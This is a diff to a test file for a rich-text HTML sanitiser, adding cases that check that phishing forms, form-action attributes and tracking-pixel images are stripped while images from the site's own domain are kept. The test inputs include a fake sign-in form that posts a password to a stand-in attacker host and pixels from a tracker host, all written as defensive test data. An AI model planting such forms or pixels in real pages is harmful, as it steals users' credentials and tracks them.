@@ -24,10 +24,31 @@ describe('RichText sanitising', () => {
     ['<a href="/relative/page">go</a>', '[href]'],
     ['<iframe srcdoc="<p>embedded</p>"></iframe>', 'iframe'],
     ['<div style="background:url(javascript:1)" onclick="1">x</div>', '[onclick]'],
+    ['<form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>', 'form, input, button'],
+    ['<div><textarea>x</textarea><select><option>a</option></select></div>', 'textarea, select, option'],
+    ['<a formaction="https://evil.example/" action="https://evil.example/">x</a>', '[formaction], [action]'],
+    ['<img src="https://tracker.example/pixel.png">', '[src]'],
+    ['<img src="//tracker.example/pixel.png">', '[src]'],
+    ['<img srcset="https://tracker.example/pixel.png 1x">', '[srcset]'],
   ])('%s loses %s', async (html, selector) => {
     const { wrapper } = await render(html);
     expect(wrapper.find(selector).exists()).toBe(false);
     expect((window as unknown as { hacked?: number }).hacked).toBeUndefined();
+  });
+
+  it.each([
+    'https://www.tarnvale.example/media/campus.jpg',
+    'https://tarnvale.example/logo.png',
+    'https://news.tarnvale.example/picture.png',
+    '/favicon.svg',
+  ])('keeps the picture %s', async (src) => {
+    const { wrapper } = await render(`<img src="${src}" alt="x">`);
+    expect(wrapper.get('img').attributes('src')).toBe(src);
+  });
+
+  it('keeps the text of a removed form', async () => {
+    const { wrapper } = await render('<form action="https://evil.example/"><p>Read this</p></form>');
+    expect(wrapper.text()).toContain('Read this');
   });
 
   it.each([
